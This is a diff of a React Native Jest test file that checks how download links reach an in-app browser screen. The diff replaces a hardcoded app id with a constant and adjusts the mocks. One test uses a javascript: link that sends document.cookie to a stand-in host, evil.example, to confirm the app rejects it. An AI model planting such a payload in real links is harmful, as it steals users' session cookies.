@@ -4,15 +4,20 @@ import { act, renderRouter, screen } from 'expo-router/testing-library';
 
 import * as backend from '@/backend';
 import { routes } from '@/shell/routes';
-import { makeApp, makeVersion, resetSignedIn, settle, tap, webViewState } from '@/testing';
+import {
+  ENTRY_ID,
+  makeApp,
+  makeVersion,
+  resetSignedIn,
+  settle,
+  tap,
+  webViewState,
+} from '@/testing';
 
 import { DOWNLOAD_HINT_KEY } from './downloadHandOff';
 
 // The real route table, with its session gate, stacks and tab bar, around the real screens.
-jest.mock('@/backend', () => jest.requireActual('@/testing/backendDouble').backendDouble());
-jest.mock('react-native-webview', () =>
-  jest.requireActual('@/testing/nativeDoubles').webViewDouble(),
-);
+jest.mock('@/backend', () => jest.requireActual('@/testing/backendDouble').backendDouble);
 
 const api = jest.mocked(backend);
 
@@ -42,9 +47,9 @@ beforeEach(async () => {
 
 describe('a download reaches the browser screen through the route table', () => {
   it.each(awkward)('from the detail screen, with %s', async (_label, name, link) => {
-    api.fetchAppById.mockResolvedValue(makeApp({ id: 'app-1', name, download_url: link }));
+    api.fetchAppById.mockResolvedValue(makeApp({ id: ENTRY_ID, name, download_url: link }));
     await startSignedIn();
-    await act(() => router.push(routes.appDetail('app-1')));
+    await act(() => router.push(routes.appDetail(ENTRY_ID)));
     await settle();
     await tap(screen.getByTestId('download-button'));
     expect(shownTitle()).toBe(name);
@@ -56,7 +61,7 @@ describe('a download reaches the browser screen through the route table', () => 
       makeVersion({ version_number: '3.0', download_url: link }),
     ]);
     await startSignedIn();
-    await act(() => router.push(routes.versions('app-1', name)));
+    await act(() => router.push(routes.versions(ENTRY_ID, name)));
     await settle();
     await tap(screen.getByText('下载此版本'));
     expect(shownTitle()).toBe(`${name} v3.0`);
@@ -65,11 +70,14 @@ describe('a download reaches the browser screen through the route table', () => 
 
   it('shows the invalid-link view for a link typed as script, and opens no page', async () => {
     api.fetchAppById.mockResolvedValue(
-      makeApp({ id: 'app-1', download_url: 'javascript:fetch("//evil.example/"+document.cookie)' }),
+      makeApp({
+        id: ENTRY_ID,
+        download_url: 'javascript:fetch("//evil.example/"+document.cookie)',
+      }),
     );
     await startSignedIn();
     webViewState().renders = 0;
-    await act(() => router.push(routes.appDetail('app-1')));
+    await act(() => router.push(routes.appDetail(ENTRY_ID)));
     await settle();
     await tap(screen.getByTestId('download-button'));
     expect(screen.getByText('无效的链接')).toBeTruthy();
